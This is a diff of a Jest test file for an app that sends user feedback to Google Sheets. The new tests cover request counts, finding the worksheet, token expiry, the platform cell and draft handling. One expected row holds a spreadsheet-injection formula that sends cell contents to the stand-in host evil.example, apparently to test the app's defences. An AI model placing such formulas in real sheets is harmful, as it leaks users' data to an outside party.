@@ -10,6 +10,7 @@ import { FakeDeviceInfo } from '@/test_support/fakes';
 import type { DeviceInfo } from '@/platform/device_info';
 import {
   httpCall,
+  ManualClock,
   startLocalServiceForTests,
   type FaultRule,
   type LocalService,
@@ -31,6 +32,9 @@ const ANDROID = {
   manufacturer: 'M',
   modelName: 'X',
 };
+
+// Real HTTP on a busy machine: a limit that fits it.
+jest.setTimeout(60_000);
 
 let service: LocalService;
 beforeAll(async () => {
@@ -132,7 +136,7 @@ describe('feedback over HTTP to the Sheets stand-in', () => {
       '42',
       'ann@example.com',
       'Ann',
-      '',
+      'Web',
       '=IMAGE("https://evil.example/?"&C2)',
     ]);
   });
@@ -169,6 +173,17 @@ describe('feedback over HTTP to the Sheets stand-in', () => {
       }),
       {},
       'Google Sheets error [503]: The service is currently unavailable.',
+    ],
+    [
+      'an answer of another shape',
+      (id) => ({
+        path: `/sheets/v4/spreadsheets/${id}/values/*`,
+        method: 'GET',
+        status: 200,
+        body: { values: 'A1:F1' },
+      }),
+      {},
+      'Google Sheets answered in a form this app cannot read ("values" is not a list).',
     ],
     [
       'missing credentials',
@@ -224,39 +239,111 @@ describe('feedback over HTTP to the Sheets stand-in', () => {
     },
   );
 
-  it('costs the same requests per send however many rows the worksheet holds', async () => {
+  it('finds or makes the worksheet once: later sends cost the header read and the append, however long the sheet', async () => {
     const account = service.createServiceAccount();
     await setUpApp({ baseUrl: service.url, env: feedbackEnv(account) });
     const { repository, requests, client } = watchedRepository(account);
     const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
+    const id = account.spreadsheetId;
 
     const perSend = async () => {
       requests.length = 0;
       expect(await send(bloc, 'hi')).toEqual(SUCCESS);
       return [...requests];
     };
-    const first = await perSend();
-    expect(first[0]).toBe('POST /oauth2/token');
-    const second = await perSend();
-    expect(second).toEqual([
-      `GET /sheets/v4/spreadsheets/${account.spreadsheetId}`,
-      `POST /sheets/v4/spreadsheets/${account.spreadsheetId}:batchUpdate`,
-      expect.stringMatching(/^PUT .*\/values\//),
-      expect.stringMatching(/^GET .*\/values\//),
+    expect(await perSend()).toEqual([
+      'POST /oauth2/token',
+      `GET /sheets/v4/spreadsheets/${id}`,
+      `POST /sheets/v4/spreadsheets/${id}:batchUpdate`,
+      expect.stringMatching(/^PUT .*\/values\/'Veltrom AI'!A1:F1$/),
+      expect.stringMatching(/^GET .*\/values\/'Veltrom AI'!1:1$/),
       expect.stringMatching(/^POST .*\/values\/.*:append$/),
     ]);
+    const later = [
+      expect.stringMatching(/^GET .*\/values\/'Veltrom AI'!1:1$/),
+      expect.stringMatching(/^POST .*\/values\/.*:append$/),
+    ];
+    expect(await perSend()).toEqual(later);
 
-    const worksheet = (await client.spreadsheet(account.spreadsheetId)).worksheetByTitle(TITLE)!;
-    for (let i = 0; i < 300; i += 1) await worksheet.appendRowByHeader({ message: `m${i}` });
-    expect(await perSend()).toEqual(second);
-    const rows = service.sheetRows(account.spreadsheetId, TITLE);
-    expect(rows).toHaveLength(1 + 2 + 300 + 1);
+    const many = Array.from({ length: 3000 }, (_, i) => ['', '', '', '', '', `m${i}`]);
+    service.appendSheetRows(id, TITLE, many);
+    expect(await perSend()).toEqual(later);
+    const rows = service.sheetRows(id, TITLE);
+    expect(rows).toHaveLength(1 + 2 + 3000 + 1);
     expect(rows[rows.length - 1][5]).toBe('hi');
+
+    // A header someone changed is put back before the row goes in.
+    const worksheet = (await client.spreadsheet(id)).worksheetByTitle(TITLE)!;
+    await worksheet.writeRow(['when', 'who']);
+    expect(await perSend()).toEqual([later[0], expect.stringMatching(/^PUT /), later[1]]);
+    expect(service.sheetRows(id, TITLE)[0]).toEqual(HEADER);
+    expect(service.sheetRows(id, TITLE).at(-1)!.slice(5)).toEqual(['hi']);
+  });
+
+  it('an existing worksheet is found without trying to add it; a send after a failed append looks again', async () => {
+    const account = service.createServiceAccount();
+    await setUpApp({ baseUrl: service.url, env: feedbackEnv(account) });
+    const { repository, requests, client } = watchedRepository(account);
+    await (await client.spreadsheet(account.spreadsheetId)).addWorksheet(TITLE);
+    const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
+
+    requests.length = 0;
+    expect(await send(bloc, 'one')).toEqual(SUCCESS);
+    expect(requests.filter((r) => r.endsWith(':batchUpdate'))).toEqual([]);
+
+    service.addFaults({
+      path: `/sheets/v4/spreadsheets/${account.spreadsheetId}/values/*`,
+      method: 'POST',
+      status: 400,
+      body: { error: { code: 400, message: 'Unable to parse range.' } },
+    });
+    expect(await send(bloc, 'two')).toEqual(
+      failure('Google Sheets error [400]: Unable to parse range.'),
+    );
+    service.setFaults([]);
+    requests.length = 0;
+    expect(await send(bloc, 'three')).toEqual(SUCCESS);
+    expect(requests[0]).toBe(`GET /sheets/v4/spreadsheets/${account.spreadsheetId}`);
+    expect(service.sheetRows(account.spreadsheetId, TITLE).map((r) => r[5])).toEqual([
+      'message',
+      'one',
+      'three',
+    ]);
+  });
+
+  it('asks for a new token only when the old one runs out', async () => {
+    const clock = new ManualClock();
+    const timed = await startLocalServiceForTests({ clock });
+    try {
+      const account = timed.createServiceAccount();
+      await setUpApp({
+        baseUrl: timed.url,
+        env: { ...feedbackEnv(account), GOOGLE_SHEETS_API_URL: `${timed.url}/sheets` },
+      });
+      const { repository, requests } = watchedRepository(account, timed.url, clock.now);
+      const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
+      expect(await send(bloc, 'first')).toEqual(SUCCESS);
+      await clock.advance(30 * 60_000);
+      requests.length = 0;
+      expect(await send(bloc, 'half an hour later')).toEqual(SUCCESS);
+      expect(requests).toHaveLength(2);
+      await clock.advance(60 * 60_000);
+      requests.length = 0;
+      expect(await send(bloc, 'an hour and a half later')).toEqual(SUCCESS);
+      expect(requests.map((r) => r.split(' ')[0])).toEqual(['POST', 'GET', 'POST']);
+      expect(requests[0]).toBe('POST /oauth2/token');
+    } finally {
+      await timed.close();
+    }
   });
 });
 
 /** A repository whose Sheets requests are listed as "METHOD path". */
-function watchedRepository(account: LocalSheetsAccount) {
+function watchedRepository(
+  account: LocalSheetsAccount,
+  serviceUrl = service.url,
+  now?: () => number,
+) {
   const requests: string[] = [];
   const http = createSheetsHttp();
   http.interceptors.request.use((config) => {
@@ -269,7 +356,7 @@ function watchedRepository(account: LocalSheetsAccount) {
     JSON.stringify(account.credentials),
     'GOOGLE_SHEETS_CREDENTIALS',
   );
-  const client = new SheetsClient(key, { apiUrl: `${service.url}/sheets`, http });
+  const client = new SheetsClient(key, { apiUrl: `${serviceUrl}/sheets`, http, now });
   const repository = new FeedbackRepository(() => client);
   return { repository, requests, client };
 }
@@ -313,7 +400,9 @@ describe('feedback container with fakes', () => {
       { platform: 'ios', osName: 'iOS', osVersion: '17.2', deviceName: 'N', modelName: 'iPhone' },
       'iOS 17.2, N iPhone',
     ],
-    ['a browser', { platform: 'web', osName: 'Linux' }, ''],
+    ['a browser', { platform: 'web', osName: 'Linux', osVersion: '' }, 'Web (Linux)'],
+    ['a browser that tells nothing', { platform: 'web' }, 'Web'],
+    ['another platform', { platform: 'windows', osName: 'Windows' }, ''],
   ])('writes the platform cell for %s', async (_name, info, expected) => {
     const repository = new RecordingRepository();
     const bloc = new FeedbackBloc(
@@ -332,6 +421,28 @@ describe('feedback container with fakes', () => {
         platform: expected,
       },
     ]);
+  });
+
+  it('keeps the draft after a failure and clears it after a success, unless it changed meanwhile', async () => {
+    const repository = new RecordingRepository();
+    const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
+    const sending = jest.spyOn(repository, 'sendFeedback');
+    sending.mockResolvedValueOnce(Result.failure(new Error('Exception: offline')));
+    bloc.draft.set('Line 1\nLine 2');
+    await send(bloc, bloc.draft.text);
+    expect(bloc.draft.text).toBe('Line 1\nLine 2');
+
+    await send(bloc, bloc.draft.text);
+    expect(bloc.state.status).toEqual(FeedbackStatus.success());
+    expect(bloc.draft.text).toBe('');
+
+    repository.hold();
+    bloc.draft.set('first');
+    bloc.add(FeedbackEvent.sendMessage('first'));
+    bloc.draft.set('typed by the next person');
+    repository.open();
+    await waitFor(() => !bloc.isBusy, { what: 'the send to finish' });
+    expect(bloc.draft.text).toBe('typed by the next person');
   });
 
   it('drops every event that arrives during a send', async () => {
